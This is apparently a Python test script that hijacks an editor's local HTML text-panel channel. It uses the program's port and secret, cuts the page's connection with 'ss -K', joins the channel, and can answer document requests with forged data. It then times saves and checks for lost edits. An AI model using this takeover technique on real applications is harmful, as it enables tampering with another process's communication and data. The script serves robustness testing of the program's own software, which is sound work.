"""The text panel's channel taken while the page is away, against the release program in its window:

    build/release/bin/hostile_files_bench /tmp/hostile "Note document 1 MiB.pxl"
    python3 bench/html_panel_takeover.py "/tmp/hostile/Note document 1 MiB.pxl" [--answer JSON] [--shots FOLDER]

The first slide's text panel is shown and edited, as in html_panel_window.py beside this file. A client that knows the
page's port and secret opens a connection; the page's own is then cut (as the system does when it drops one), and the
client joins the page's channel before the page is back, and holds it without ever answering. The page comes back as
a member; with --answer JSON, it answers each request for the document with that as the answer's user data, which
is no text. Printed: how long a save takes then, from Ctrl+S to the file on disk, and whether the file holds what the
program held; then the client leaves, a line is typed into the page, and whether that line reaches the program (the
slide is marked changed) and the lesson saved then holds it."""

import json
import pathlib
import socket
import subprocess
import sys
import threading
import time

sys.path.insert(0, str(pathlib.Path(__file__).resolve().parent))
import hostile_files  # noqa: E402
import html_panel_attacks  # noqa: E402
import html_panel_window  # noqa: E402
import lesson_walk  # noqa: E402
import slides_walk  # noqa: E402

TYPED = "Typed once the page was back"


class Takeover(html_panel_window.Panel):
    def windows(self):
        return set(self.xdotool("search", "--onlyvisible", "--name", "").split())

    def timed_save(self, path):
        """Saves as `save_as` does, waiting for the file dialog itself: the seconds from Ctrl+S to the dialog and to
        the file on disk."""
        began = time.monotonic()
        before = self.windows()
        self.press("ctrl+s")
        self.see("the save question", lambda picture: bool(picture.patch(lesson_walk.AMBER, 3000)))
        self.tap(slides_walk.SAVE_LOCALLY)
        deadline = time.monotonic() + 180
        while time.monotonic() < deadline and not self.windows() - before:
            time.sleep(0.2)
        dialog = time.monotonic() - began
        time.sleep(1.5)
        self.keep(self.last_picture(), "the file dialog " + path.stem)
        self.press("ctrl+a")
        self.type(str(path))
        self.press("Return")
        while time.monotonic() < deadline and not path.exists():
            time.sleep(0.2)
        time.sleep(2)
        return dialog, time.monotonic() - began - 2

    answer = None

    def answer_requests(self, taker, channel):
        """Reads what the program sends the taker, and answers each request for the document with `answer`."""
        heard = b""
        try:
            while chunk := taker.recv(1 << 20):
                heard += chunk
                while b'"getContent"' in heard:
                    heard = heard[heard.index(b'"getContent"') + 1:]
                    reply = {"remoteMethod": "onLoadedContent", "userData": self.answer}
                    taker.sendall(html_panel_attacks.frame(html_panel_attacks.message("REMOTE_CALL", channel, reply)))
                    print(f"answered a request for the document with {json.dumps(self.answer)}", flush=True)
                heard = heard[-64:]
        except OSError:
            pass

    def run_takeover(self, path):
        self.start_platform()
        self.open_atom()
        self.open_file(path)
        self.settled(time.monotonic())
        self.tap(slides_walk.OPEN_BUTTON)
        self.settled(time.monotonic())
        strip = self.thumbnail(0)[0] - 52, self.thumbnail(0)[1] + 45
        began = time.monotonic()
        self.tap(strip)
        self.see("the text panel", lambda picture: self.toolbar(picture) or bool(self.read_text(picture)), 120)
        if not self.toolbar(self.last):
            self.tap(html_panel_window.EDIT_BUTTON)
            self.see("the text panel editing", self.toolbar, 120)
        self.quiet(began)
        port, token, channels = html_panel_window.page_secret(self.program.pid)
        channel = channels[-1]
        before = html_panel_window.resident_megabytes(self.program.pid)

        taker = html_panel_attacks.opened(port, token, 4096)
        taker.recv(1024)
        own = taker.getsockname()[1]
        cut = subprocess.run(["ss", "-K", f"dst 127.0.0.1 and dport = :{port} and sport != :{own}"],
                             capture_output=True, text=True)
        taker.sendall(html_panel_attacks.frame(html_panel_attacks.message("ADD_TO_CHANNEL", channel, {})))
        print(f"port {port}: the page's connection cut ({cut.returncode}), {channel} taken", flush=True)
        if self.answer is not None:
            threading.Thread(target=self.answer_requests, args=(taker, channel), daemon=True).start()
        time.sleep(3)
        self.keep(self.last_picture(), "taken")

        held = self.home / "saved while taken.pxl"
        dialog, seconds = self.timed_save(held)
        record = slides_walk.record_of(held.read_bytes())[1] if held.exists() else b""
        self.keep(self.last_picture(), "saved while taken")
        print(f"a save while the channel is taken: the file dialog after {dialog:.1f} s, the file after "
              f"{seconds:.1f} s; it {'holds' if b'<p>' in record else 'LACKS'} the slide's note", flush=True)

        # A thread that reads the taker would keep its connection open through a close alone.
        taker.shutdown(socket.SHUT_RDWR)
        taker.close()
        time.sleep(3)
        self.tap(slides_walk.DOCUMENT)
        time.sleep(0.5)
        self.press("ctrl+End")
        typed_at = time.monotonic()
        self.type(" " + TYPED)
        marked = None
        while time.monotonic() < typed_at + 30:
            if self.strips(self.last_picture(), slides_walk.DARK_RED) >= 1:
                marked = time.monotonic() - typed_at
                break
            time.sleep(0.2)
        self.keep(self.last_picture(), "typed after")
        back = self.home / "saved once back.pxl"
        dialog, seconds = self.timed_save(back)
        holds = back.exists() and TYPED.encode() in slides_walk.record_of(back.read_bytes())[1]
        self.keep(self.last_picture(), "saved once back")
        after = html_panel_window.resident_megabytes(self.program.pid)
        print(f"once the taker left: the slide {'was not marked' if marked is None else f'was marked {marked:.2f} s'}"
              f" after the keys; saved in {seconds:.1f} s (dialog {dialog:.1f} s), the file "
              f"{'holds' if holds else 'LACKS'} the typed line; resident {before:.0f} MB before, {after:.0f} MB after",
              flush=True)


def main():
    arguments = hostile_files.arguments_taking_shots()
    walk = Takeover()
    if "--answer" in arguments:
        at = arguments.index("--answer")
        walk.answer = json.loads(arguments[at + 1])
        del arguments[at:at + 2]
    walk.setUp()
    try:
        walk.run_takeover(pathlib.Path(arguments[0]).resolve())
    finally:
        walk.doCleanups()


if __name__ == "__main__":
    main()
